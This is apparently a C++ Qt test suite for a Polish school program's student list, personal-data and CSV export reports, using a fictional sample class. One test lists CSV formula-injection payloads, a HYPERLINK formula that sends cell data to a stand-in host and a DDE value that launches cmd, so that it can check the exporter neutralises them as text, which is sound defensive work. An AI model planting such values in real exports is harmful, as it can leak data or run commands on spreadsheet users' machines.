// The student data reports: the address and place-of-birth texts, the memo
// of the list with chosen fields, the rows of the list connections (only
// ticked students, numbered without gaps) and of the personal data page, the
// CSV file, the program's report projects run on the sample class, and the
// command line.

#include "common/csv.h"
#include "common/helper.h"
#include "common/zmienne_konf.h"
#include "dane_raportow.h"
#include "group/grupa.h"
#include "group/lokalizacja.h"
#include "reports/dane_uczniow_wsadowo.h"
#include "reports/drukuj_dane_uczniow_reguly.h"

#include <QCommandLineParser>
#include <QtTest>

using xercesc::DOMElement;

namespace
{

using TAtrybuty = QList<std::pair<QString, QString>>;

// A class file with the students of the lists (file order: Zieliński,
// Ćwik, Adamska, Bąk; alphabetical: Adamska, Bąk, Ćwik, Zieliński).
const char *const Klasa = R"(<grupa>
  <nazwa>Klasa 5a, rocznik 2002</nazwa>
  <uczen imie="Jan" imie2="Paweł" nazwisko="Zieliński" plec="M" data_ur="2002-03-14" miejsce_ur="Kraków"
         miejsce_ur_msc="Krakowie" woj_ind="małopolskie" pesel="02231410010" ulica="Długa" nr_domu="5" nr_lok="3"
         kod_pocz="30-100" miejscowosc="Kraków" telefon="12 200 10 30" telefon2="" imie_ojca="Paweł"
         imie_matki="Monika" nr_ewid="101/2012" nr_dzien="4" obywatel="2" adnotacja="0" przychodnia=""
         data_wpisu="2012-09-03 08:10:00" id_wpisujacego="wychowawca" zrodlo_danych=""/>
  <uczen imie="Ewa" nazwisko="Ćwik" plec="K" data_ur="2002-07-02" miejsce_ur="Wieliczka" imie_ojca='Jan "Janek"'/>
  <uczen imie="Ola" imie2="Maria" nazwisko="Adamska" plec="K" data_ur="2002-01-30"/>
  <uczen imie="Piotr" nazwisko="Bąk" plec="M" data_ur="2002-11-23"/>
</grupa>)";

xml::Dokument Parsuj(const char *tekst)
{
    return std::move(xml::ParsujBajty(QByteArray(tekst)).dokument);
}

// A lone student with these attributes.
struct TUczen {
    xml::Dokument dok = NowyDokumentGrupy();
    DOMElement *uczen = nullptr;
    explicit TUczen(const TAtrybuty &atrybuty)
    {
        uczen = DodajUcznia(dok->getDocumentElement());
        for (const auto &[nazwa, wartosc] : atrybuty)
            UstawAtrybut(uczen, nazwa, wartosc);
    }
};

// What a connection delivers: the accepted rows.
QList<QStringList> Wiersze(TPolaczenieDanych &p)
{
    QList<QStringList> wiersze;
    p.Otworz();
    for (p.Pierwszy(); !p.KoniecDanych(); p.Nastepny())
        if (p.WierszPrzyjety())
            wiersze.append(p.Wiersz());
    return wiersze;
}

QStringList Teksty(const TStrumienStron &s)
{
    QStringList teksty;
    for (const TStronaStrumienia &strona : s.Strony)
        teksty += TekstyStrony(strona);
    return teksty;
}

QByteArray Zawartosc(const QString &sciezka)
{
    QFile f(sciezka);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

TWybranePola Pola(std::initializer_list<int> dodatkowe)
{
    TWybranePola p = PolaStale();
    for (int i : dodatkowe)
        p[i] = true;
    return p;
}

} // namespace

class TestDaneUczniow : public QObject
{
    Q_OBJECT

    SrodowiskoTestowe m_srodowisko;
    QStringList m_okienka;

    int Uruchom(const QStringList &argumenty, int (*polecenie)(const QCommandLineParser &))
    {
        QCommandLineParser parser;
        DodajOpcjeListyUczniow(parser);
        DodajOpcjeDanychOsobowych(parser);
        parser.addPositionalArgument(QStringLiteral("plik"), QString());
        if (!parser.parse(QStringList{QStringLiteral("tessora")} + argumenty))
            return -1;
        return polecenie(parser);
    }

    QString PlikKlasy()
    {
        const QString sciezka = m_srodowisko.sciezka(QStringLiteral("5a.gpa"));
        if (!QFile::exists(sciezka)) {
            TGrupa g;
            g.NowaGrupa();
            xml::Dokument d = Parsuj(Klasa);
            DOMElement *korzen = g.Korzen();
            for (DOMElement *u : Uczniowie(d->getDocumentElement()))
                korzen->appendChild(g.Dokument()->importNode(u, true));
            UstawTekstPodelementu(korzen, QStringLiteral("nazwa"), QStringLiteral("Klasa 5a, rocznik 2002"));
            g.ZapiszGrupe(sciezka);
        }
        return sciezka;
    }

private slots:
    void initTestCase()
    {
        InicjujHelper();
        // Names sort as the program sorts them: Ćwik before Zieliński.
        UstawPolskieUstawieniaRegionalne();
        UstawObslugeOkienek([this](const QString &tekst, const QString *, unsigned flagi) {
            m_okienka << tekst;
            return DomyslnyPrzycisk(flagi);
        });
    }

    // The lists print the first name alone unless a case turns the second one on.
    void init()
    {
        PrzywrocDomyslne();
        DrugieImie = false;
    }

    void adres_data()
    {
        QTest::addColumn<TAtrybuty>("atrybuty");
        QTest::addColumn<QString>("adres");
        const auto a = [](const char *ulica, const char *dom, const char *lok, const char *kod,
                          const char *msc) {
            return TAtrybuty{
                {"ulica", ulica}, {"nr_domu", dom}, {"nr_lok", lok}, {"kod_pocz", kod}, {"miejscowosc", msc}};
        };
        QTest::newRow("pełny") << a("Długa", "5", "3", "30-100", "Kraków") << "Długa 5/3, 30-100 Kraków";
        QTest::newRow("bez kodu i miejscowości") << a("Długa", "5", "3", "", "") << "Długa 5/3";
        QTest::newRow("bez ulicy") << a("", "12", "", "34-500", "Zakopane") << "12, 34-500 Zakopane";
        QTest::newRow("niewypełniona maska kodu")
            << a("Polna", "1", "", "__-___", "Tarnów") << "Polna 1 Tarnów";
        QTest::newRow("kod zaczęty odstępem") << a("Polna", "1", "", " 1-234", "Tarnów") << "Polna 1 Tarnów";
        QTest::newRow("sama miejscowość") << a("", "", "", "", "Bochnia") << "Bochnia";
        QTest::newRow("sam kod") << a("", "", "", "32-700", "") << "32-700";
        QTest::newRow("sam lokal") << a("", "", "7", "", "") << "7";
        QTest::newRow("ulica bez numeru") << a("Rynek", "", "", "33-100", "Tarnów") << "Rynek, 33-100 Tarnów";
        QTest::newRow("pusty") << a("", "", "", "", "") << "";
    }
    void adres()
    {
        QFETCH(TAtrybuty, atrybuty);
        QFETCH(QString, adres);
        TUczen u(atrybuty);
        QCOMPARE(AdresUcznia(u.uczen), adres);
    }

    void miejsceUrodzenia_data()
    {
        QTest::addColumn<TAtrybuty>("atrybuty");
        QTest::addColumn<QString>("naLiscie");
        QTest::addColumn<QString>("wCsv");
        QTest::newRow("oba z województwem")
            << TAtrybuty{{"miejsce_ur", "Kraków"}, {"miejsce_ur_msc", "Krakowie"}, {"woj_ind", "małopolskie"}}
            << "ur. w Krakowie, woj.małopolskie"
            << "Kraków, woj.małopolskie";
        QTest::newRow("bez miejscownika") << TAtrybuty{{"miejsce_ur", "Wieliczka"}} << "m.ur.: Wieliczka"
                                          << "Wieliczka";
        QTest::newRow("bez mianownika")
            << TAtrybuty{{"miejsce_ur_msc", "Tarnowie"}, {"woj_ind", "małopolskie"}}
            << "ur. w Tarnowie, woj.małopolskie"
            << "Tarnowie, woj.małopolskie";
        QTest::newRow("brak") << TAtrybuty{} << "m.ur.: "
                              << "";
    }
    void miejsceUrodzenia()
    {
        QFETCH(TAtrybuty, atrybuty);
        QFETCH(QString, naLiscie);
        QFETCH(QString, wCsv);
        TUczen u(atrybuty);
        QCOMPARE(MiejsceUrodzeniaNaLiscie(u.uczen), naLiscie);
        QCOMPARE(MiejsceUrodzeniaCsv(u.uczen), wCsv);
    }

    // The memo holds the chosen fields from the third on, in list order,
    // empty values included, without a leading line break; the first name
    // takes the second one only with the setting.
    void listaZPolami()
    {
        TUczen u({{"imie", "Jan"},
                  {"imie2", "Paweł"},
                  {"nazwisko", "Nowak"},
                  {"data_ur", "2002-03-14"},
                  {"miejsce_ur", "Kraków"},
                  {"ulica", "Długa"},
                  {"nr_domu", "5"},
                  {"pesel", "02231410010"},
                  {"telefon2", "600 100 200"}});
        QCOMPARE(InneDaneUcznia(u.uczen, PolaStale()), QString());
        QCOMPARE(InneDaneUcznia(u.uczen, Pola({PolePesel, PoleMiejsceUrodzenia, PoleAdres, PoleTelefon2,
                                               PoleNrWDzienniku})),
                 QStringLiteral("m.ur.: Kraków\nAdres: Długa 5\nTelefon: 600 100 200\nNr w dzienniku: \n"
                                "PESEL: 02231410010"));
        QCOMPARE(ImionaUcznia(u.uczen, false), QStringLiteral("Jan"));
        QCOMPARE(ImionaUcznia(u.uczen, true), QStringLiteral("Jan Paweł"));

        TPolaczenieListyZPolami p;
        p.UstawPozycje({{u.uczen, true}});
        p.UstawPola(Pola({PoleImieOjca}));
        p.UstawDrugieImie(true);
        QCOMPARE(Wiersze(p), (QList<QStringList>{{"1", "Nowak", "Jan Paweł", "14.03.2002", "Imię ojca: "}}));
    }

    // Unticked students give no row; the running numbers of the printed
    // rows go 1, 2, 3 without gaps, also when the data band runs again.
    void tylkoZaznaczeniKolejnoNumerowani()
    {
        xml::Dokument d = Parsuj(Klasa);
        const DOMElement *grupa = d->getDocumentElement();
        // Ticked: Zieliński (0), Adamska (2), Bąk (3); Ćwik (1) is not.
        const QList<TPozycjaListy> pozycje = PozycjeListy(grupa, {3, 0, 2});
        QCOMPARE(pozycje.size(), 4);
        QCOMPARE(pozycje[2].Uczen, Uczen(grupa, 1));
        QVERIFY(!pozycje[2].Zaznaczony);

        TPolaczenieListyUczniow p;
        p.UstawPozycje(pozycje);
        const int nazwisko = p.IndeksKolumny(QStringLiteral("nazwisko"));
        QCOMPARE(p.Kolumny().size(), 34);
        QCOMPARE(p.IndeksKolumny(QStringLiteral("miejsce_ur")), 33);
        for (int przebieg = 0; przebieg < 2; ++przebieg) {
            QStringList numery, nazwiska;
            for (const QStringList &w : Wiersze(p)) {
                numery << w[0];
                nazwiska << w[nazwisko];
            }
            QCOMPARE(numery, QStringList({"1", "2", "3"}));
            QCOMPARE(nazwiska, QStringList({"Adamska", "Bąk", "Zieliński"}));
        }

        // The first student unticked and the last one too.
        p.UstawPozycje(PozycjeListy(grupa, {1}));
        const QList<QStringList> jeden = Wiersze(p);
        QCOMPARE(jeden.size(), 1);
        QCOMPARE(jeden[0][0], QStringLiteral("1"));
        QCOMPARE(jeden[0][nazwisko], QStringLiteral("Ćwik"));
        p.UstawPozycje(PozycjeListy(grupa, {}));
        QVERIFY(Wiersze(p).isEmpty());
    }

    // Each connection of the personal page delivers the rows of its tag with
    // a value, in the order of the attributes.
    void wierszeDanychOsobowych()
    {
        xml::Dokument d = Parsuj(Klasa);
        const DOMElement *zielinski = Uczen(d->getDocumentElement(), 0);
        TPolaczenieDanychOsobowych a(1), b(2);
        a.UstawUcznia(zielinski);
        b.UstawUcznia(zielinski);
        QStringList klucze;
        for (const QStringList &w : Wiersze(a))
            klucze << w[0];
        // No empty "Telefon 2", "Poradnia"; never citizenship or the
        // annotation; the place of birth once, in the nominative.
        QCOMPARE(klucze, QStringList({"Imię", "Drugie imię", "Nazwisko", "Płeć", "Data urodzenia",
                                      "Miejsce urodzenia", "Województwo", "PESEL", "Imię ojca", "Imię matki",
                                      "Ulica", "Nr domu", "Nr lokalu", "Miejscowość", "Kod pocztowy",
                                      "Telefon", "Nr ewidencyjny", "Nr w dzienniku"}));
        QCOMPARE(Wiersze(a)[4][1], QStringLiteral("14 marca 2002 r."));
        QCOMPARE(Wiersze(b), (QList<QStringList>{{"Data wpisu", "2012-09-03 08:10:00"},
                                                 {"Osoba wprowadzająca dane", "wychowawca"}}));
        // Only the locative known: the place under the locative's label.
        xml::Dokument kopia = Parsuj(Klasa);
        DOMElement *tylkoMiejscownik = Uczen(kopia->getDocumentElement(), 0);
        UstawAtrybut(tylkoMiejscownik, QStringLiteral("miejsce_ur"), QString());
        a.UstawUcznia(tylkoMiejscownik);
        QCOMPARE(Wiersze(a)[5][0], QStringLiteral("Urodzony/a w(e)"));
        QCOMPARE(WierszeDanychOsobowych().size(), 33);
        QCOMPARE(AtrybutyUcznia().first(), QStringLiteral("imie"));
        QCOMPARE(AtrybutyUcznia().last(), QStringLiteral("miejsce_ur"));
    }

    // The bytes of the file: every cell quoted, a quote doubled, the
    // separator of the setting, CR LF, Polish letters in Windows-1250.
    void csvBajty()
    {
        xml::Dokument d = Parsuj(Klasa);
        const DOMElement *cwik = Uczen(d->getDocumentElement(), 1);
        const QList<QStringList> wiersze =
            WierszeCsvUczniow({cwik}, Pola({PoleImieOjca, PoleMiejsceUrodzenia}), false);
        QCOMPARE(wiersze,
                 (QList<QStringList>{{"Nazwisko", "Imię", "Data urodzenia", "Urodzony/a w(e)", "Imię ojca"},
                                     {"Ćwik", "Ewa", "02.07.2002", "Wieliczka", "Jan \"Janek\""}}));
        const QByteArray oczekiwane =
            "\"Nazwisko\",\"Imi\xea\",\"Data urodzenia\",\"Urodzony/a w(e)\",\"Imi\xea "
            "ojca\"\r\n\"\xc6wik\",\"Ewa\",\"02.07.2002\",\"Wieliczka\",\"Jan "
            "\"\"Janek\"\"\"\r\n";
        const QString sciezka = m_srodowisko.sciezka(QStringLiteral("lista.csv"));
        QString blad;
        QVERIFY2(ZapiszCsv(sciezka, wiersze, QStringLiteral(","), &blad), qPrintable(blad));
        QCOMPARE(Zawartosc(sciezka), oczekiwane);
        // Nothing but the file is left in the folder.
        QCOMPARE(QDir(m_srodowisko.katalog()).entryList({QStringLiteral("lista*")}, QDir::Files),
                 QStringList({"lista.csv"}));
    }

    void csvKolumny()
    {
        xml::Dokument d = Parsuj(Klasa);
        const DOMElement *grupa = d->getDocumentElement();
        const QList<QStringList> w =
            WierszeCsvUczniow({Uczen(grupa, 0), Uczen(grupa, 2)}, Pola({PoleAdres, PolePesel}), true);
        QCOMPARE(w.value(0), QStringList({"Nazwisko", "Imię", "Drugie imię", "Data urodzenia", "Ulica",
                                          "Nr domu", "Nr lokalu", "Kod pocztowy", "Miejscowość", "PESEL"}));
        // The PESEL as a spreadsheet keeps it: text, its leading zero with it.
        QCOMPARE(w.value(1), QStringList({"Zieliński", "Jan", "Paweł", "14.03.2002", "Długa", "5", "3",
                                          "30-100", "Kraków", "=\"02231410010\""}));
        QCOMPARE(w.value(2), QStringList({"Adamska", "Ola", "Maria", "30.01.2002", "", "", "", "", "", ""}));
    }

    // A name Windows-1250 cannot hold is named to the user; the file holds
    // "?" in its place, the rest unchanged.
    void csvPozaKodowaniem()
    {
        TUczen u({{"nazwisko", "Шевченко"}, {"imie", "Olha"}});
        TUczen p({{"nazwisko", "Nováková"}, {"imie", "Šárka"}});
        const QList<const DOMElement *> uczniowie{u.uczen, p.uczen};
        const QList<QStringList> w = WierszeCsvUczniow(uczniowie, PolaStale(), false);
        QCOMPARE(UczniowiePozaKodowaniem(uczniowie, w), QStringList({"Шевченко Olha"}));
        QVERIFY(OstrzezenieKodowania({"Шевченко Olha"}, true).contains(QStringLiteral("Шевченко Olha")));
        QCOMPARE(BajtyCsv(w, QStringLiteral(";")).split('\n').value(1),
                 QByteArray("\"????????\";\"Olha\";\"\"\r"));
        QCOMPARE(BajtyCsv(w, QStringLiteral(";")).split('\n').value(2),
                 QByteArray("\"Nov\xe1kov\xe1\";\"\x8a\xe1rka\";\"\"\r"));
    }

    // Values a spreadsheet would run as formulas (they may come from an
    // imported SOU file) are shown as text; telephone numbers and numbers
    // with a sign stay as typed.
    void csvFormulyJakoTekst_data()
    {
        QTest::addColumn<QString>("wartosc");
        QTest::addColumn<QString>("komorka");
        QTest::newRow("formuła") << "=HYPERLINK(\"http://x.invalid/?\"&A1)"
                                 << "'=HYPERLINK(\"http://x.invalid/?\"&A1)";
        QTest::newRow("plus z poleceniem") << "+cmd|' /C calc'!A0" << "'+cmd|' /C calc'!A0";
        QTest::newRow("minus z funkcją") << "-2+SUM(A1:A9)" << "'-2+SUM(A1:A9)";
        QTest::newRow("małpa") << "@SUMA(1;2)" << "'@SUMA(1;2)";
        QTest::newRow("po odstępach i tabulatorze") << " \t=1+1" << "' \t=1+1";
        QTest::newRow("po końcu wiersza") << "\r\n=1+1" << "'\r\n=1+1";
        QTest::newRow("telefon z kierunkowym") << "+48 600 100 200" << "+48 600 100 200";
        QTest::newRow("telefon z nawiasem i kreskami") << "+48 (22) 600-10-20" << "+48 (22) 600-10-20";
        QTest::newRow("liczba ujemna") << "-1,5" << "-1,5";
        QTest::newRow("kreska") << "-" << "-";
        QTest::newRow("zwykły tekst") << "Kraków" << "Kraków";
        QTest::newRow("znak w środku") << "a=b" << "a=b";
        QTest::newRow("pusty") << "" << "";
    }
    void csvFormulyJakoTekst()
    {
        QFETCH(QString, wartosc);
        QFETCH(QString, komorka);
        QCOMPARE(KomorkaCsvJakoTekst(wartosc), komorka);
        // In the file the cell is quoted as every other.
        QString wPliku = komorka;
        wPliku.replace(QLatin1Char('"'), QStringLiteral("\"\""));
        QCOMPARE(WierszCsv({QStringLiteral("x"), wartosc}, QStringLiteral(";")),
                 QStringLiteral("\"x\";\"") + wPliku + QStringLiteral("\"\r\n"));
    }

    void csvZapisNieudany()
    {
        const QString sciezka = m_srodowisko.sciezka(QStringLiteral("brak/lista.csv"));
        QString blad;
        QVERIFY(!ZapiszCsv(sciezka, {{"a"}}, QStringLiteral(";"), &blad));
        QVERIFY(blad.contains(sciezka));
        QVERIFY(!QFile::exists(sciezka));
    }

    void polaZTekstu()
    {
        TWybranePola p;
        QString blad;
        QVERIFY(PolaZTekstu(QStringLiteral(" pesel,Adres ,, Telefon 2"), p, blad));
        QCOMPARE(p, Pola({PolePesel, PoleAdres, PoleTelefon2}));
        QVERIFY(!PolaZTekstu(QStringLiteral("PESEL,Wzrost"), p, blad));
        QVERIFY(blad.contains(QStringLiteral("Wzrost")));
        QCOMPARE(p, Pola({PolePesel, PoleAdres, PoleTelefon2}));
    }

    // The projects of the program with the sample class: every list and the
    // personal page print the right texts.
    void projektyProgramu()
    {
        TGrupa g;
        QVERIFY(g.WczytajGrupe(ProgramFolder() + QStringLiteral("przyklad/klasa_przykladowa.gpa")));
        const DOMElement *grupa = g.Korzen();
        TListyUczniow listy;
        QStringList bledy;
        listy.Otworz(bledy);
        QVERIFY2(bledy.isEmpty(), qPrintable(bledy.join(u'\n')));
        QVERIFY(listy.Pozycje().size() >= 5);
        QCOMPARE(listy.Pozycje().first(), QStringLiteral("Lista uczniów"));
        QCOMPARE(listy.Pozycje().last(), RaportZWyboremPol);
        QVERIFY(listy.PozycjaPol(int(listy.Pozycje().size()) - 1));
        QVERIFY(!listy.PozycjaPol(0));
        QVERIFY(!listy.Opis(0).isEmpty());

        // Adamczyk (0) and Dąbrowska (1) ticked.
        listy.UstawNazweGrupy(TekstPodelementu(grupa, QStringLiteral("nazwa")));
        listy.UstawUczniow(PozycjeListy(grupa, {1, 0}));
        listy.UstawPola(Pola({PoleAdres, PolePesel}));
        listy.UstawDrugieImie(true);
        for (int i = 0; i < listy.Pozycje().size(); ++i) {
            TStrumienStron s;
            const TWynikZadania w = GenerujStrumien(listy.Zadanie(i, QStringLiteral("Klasa 5a")), s);
            QVERIFY2(w.Ok, qPrintable(listy.Pozycje()[i] + u' ' + w.Blad));
            QCOMPARE(s.LiczbaStron(), 1);
            const QStringList t = Teksty(s);
            QVERIFY2(t.contains(QStringLiteral("Klasa 5a")), qPrintable(t.join(u'|')));
            QVERIFY(t.contains(QStringLiteral("Klasa a, rocznik 2002")));
            QVERIFY(t.contains(QStringLiteral("Adamczyk")));
            QVERIFY(t.contains(QStringLiteral("2.")));
            QVERIFY(!t.contains(QStringLiteral("3.")));
            QVERIFY(!t.contains(QStringLiteral("Dudek")));
        }
        TStrumienStron s;
        QVERIFY(GenerujStrumien(listy.Zadanie(int(listy.Pozycje().size()) - 1, TytulListyDomyslny), s).Ok);
        const QStringList t = Teksty(s);
        QVERIFY2(t.contains(QStringLiteral("Adres: Długa 3/1, 30-100 Kraków")), qPrintable(t.join(u'|')));
        QVERIFY(t.contains(QStringLiteral("PESEL: 02231410010")));
        QVERIFY(t.contains(QStringLiteral("Igor Paweł")));

        TRaportDanychOsobowych osobowe;
        QString blad;
        QVERIFY2(osobowe.Otworz(blad), qPrintable(blad));
        TStrumienStron strona;
        QVERIFY(GenerujStrumien(osobowe.Zadanie(Uczen(grupa, 1), QStringLiteral("5a")), strona).Ok);
        const QStringList d = Teksty(strona);
        QVERIFY2(d.contains(QStringLiteral("Dąbrowska")), qPrintable(d.join(u'|')));
        // The place of birth once.
        QCOMPARE(d.count(QStringLiteral("Miejsce urodzenia")) + d.count(QStringLiteral("Urodzony/a w(e)")),
                 1);
        QVERIFY(!d.contains(QStringLiteral("Nr lokalu"))); // empty
        QVERIFY(!d.contains(QStringLiteral("Nr polisy ubezpieczeniowej")));
        QVERIFY(d.indexOf(QStringLiteral("Miejsce urodzenia")) <
                d.indexOf(QStringLiteral("Wprowadzenie danych")));
        QVERIFY(d.indexOf(QStringLiteral("Wprowadzenie danych")) < d.indexOf(QStringLiteral("wychowawca")));
    }

    // A project that cannot be opened leaves its entries out and says why;
    // without the class lists the other project is not tried.
    void brakProjektu()
    {
        const QString brak = m_srodowisko.sciezka(QStringLiteral("brak.trp"));
        TListyUczniow listy;
        QStringList bledy;
        listy.Otworz(SciezkaProjektu(ProjektDanychUczniow), brak, bledy);
        QCOMPARE(bledy.size(), 1);
        QVERIFY(!listy.Pozycje().isEmpty());
        QCOMPARE(listy.Pozycja(RaportZWyboremPol), -1);
        QVERIFY(!listy.PozycjaPol(int(listy.Pozycje().size()) - 1));

        bledy.clear();
        listy.Otworz(brak, SciezkaProjektu(ProjektDanychUczniowPola), bledy);
        QCOMPARE(bledy.size(), 1);
        QVERIFY(listy.Pozycje().isEmpty());

        // A project without the list with chosen fields is no such project.
        bledy.clear();
        listy.Otworz(SciezkaProjektu(ProjektDanychUczniow), SciezkaProjektu(ProjektDanychUczniow), bledy);
        QCOMPARE(bledy.size(), 1);
        QCOMPARE(listy.Pozycja(RaportZWyboremPol), -1);

        TRaportDanychOsobowych osobowe;
        QString blad;
        QVERIFY(!osobowe.Otworz(blad, brak));
        QVERIFY(!blad.isEmpty());
    }

    void wierszPolecen_data()
    {
        QTest::addColumn<QStringList>("argumenty");
        QTest::addColumn<int>("wynik");
        QTest::newRow("zły rodzaj pliku")
            << QStringList{"--lista-uczniow", "lista.txt"} << int(WynikZleOpcje);
        QTest::newRow("nieznane pole")
            << QStringList{"--lista-uczniow", "l.csv", "--pola", "Wzrost"} << int(WynikZleOpcje);
        QTest::newRow("nieznany raport")
            << QStringList{"--lista-uczniow", "l.pdf", "--raport", "Lista płac"} << int(WynikZleOpcje);
        QTest::newRow("pola z innym raportem")
            << QStringList{"--lista-uczniow", "l.pdf", "--raport", "Lista uczniów", "--pola", "PESEL"}
            << int(WynikZleOpcje);
        QTest::newRow("raport do CSV")
            << QStringList{"--lista-uczniow", "l.csv", "--raport", "Lista uczniów"} << int(WynikZleOpcje);
        QTest::newRow("nieznany uczeń")
            << QStringList{"--lista-uczniow", "l.csv", "--uczen", "Kowalski Jan"} << int(WynikZleOpcje);
        QTest::newRow("dane osobowe bez ucznia")
            << QStringList{"--dane-osobowe", "d.pdf"} << int(WynikZleOpcje);
        QTest::newRow("dane osobowe dwóch uczniów")
            << QStringList{"--dane-osobowe", "d.pdf", "--uczen", "1", "--uczen", "2"} << int(WynikZleOpcje);
    }
    void wierszPolecen()
    {
        QFETCH(QStringList, argumenty);
        QFETCH(int, wynik);
        const bool osobowe = argumenty.first() == QLatin1String("--dane-osobowe");
        argumenty[1] = m_srodowisko.sciezka(argumenty[1]);
        QCOMPARE(Uruchom(argumenty + QStringList{PlikKlasy()},
                         osobowe ? &DaneOsoboweWsadowo : &ListaUczniowWsadowo),
                 wynik);
        QVERIFY(!QFile::exists(argumenty[1]));
    }

    void wierszPolecenPliki()
    {
        SeparatorCsv = QStringLiteral("\t");
        const QString csv = m_srodowisko.sciezka(QStringLiteral("wybrani.csv"));
        QCOMPARE(Uruchom({"--lista-uczniow", csv, "--pola", "Imię ojca", "--uczen", "zieliński jan",
                          "--uczen", "2", PlikKlasy()},
                         &ListaUczniowWsadowo),
                 int(WynikGotowe));
        QCOMPARE(Zawartosc(csv),
                 QByteArray("\"Nazwisko\"\t\"Imi\xea\"\t\"Data urodzenia\"\t\"Imi\xea ojca\"\r\n"
                            "\"\xc6wik\"\t\"Ewa\"\t\"02.07.2002\"\t\"Jan \"\"Janek\"\"\"\r\n"
                            "\"Zieli\xf1ski\"\t\"Jan\"\t\"14.03.2002\"\t\"Pawe\xb3\"\r\n"));

        const QString pdf = m_srodowisko.sciezka(QStringLiteral("lista.pdf"));
        QCOMPARE(Uruchom({"--lista-uczniow", pdf, "--pola", "PESEL", PlikKlasy()}, &ListaUczniowWsadowo),
                 int(WynikGotowe));
        QVERIFY(Zawartosc(pdf).startsWith("%PDF"));
        const QString osobowe = m_srodowisko.sciezka(QStringLiteral("dane.pdf"));
        QCOMPARE(
            Uruchom({"--dane-osobowe", osobowe, "--uczen", "Ćwik Ewa", PlikKlasy()}, &DaneOsoboweWsadowo),
            int(WynikGotowe));
        QVERIFY(Zawartosc(osobowe).startsWith("%PDF"));
    }
};

QTEST_MAIN(TestDaneUczniow)
#include "test_dane_uczniow.moc"
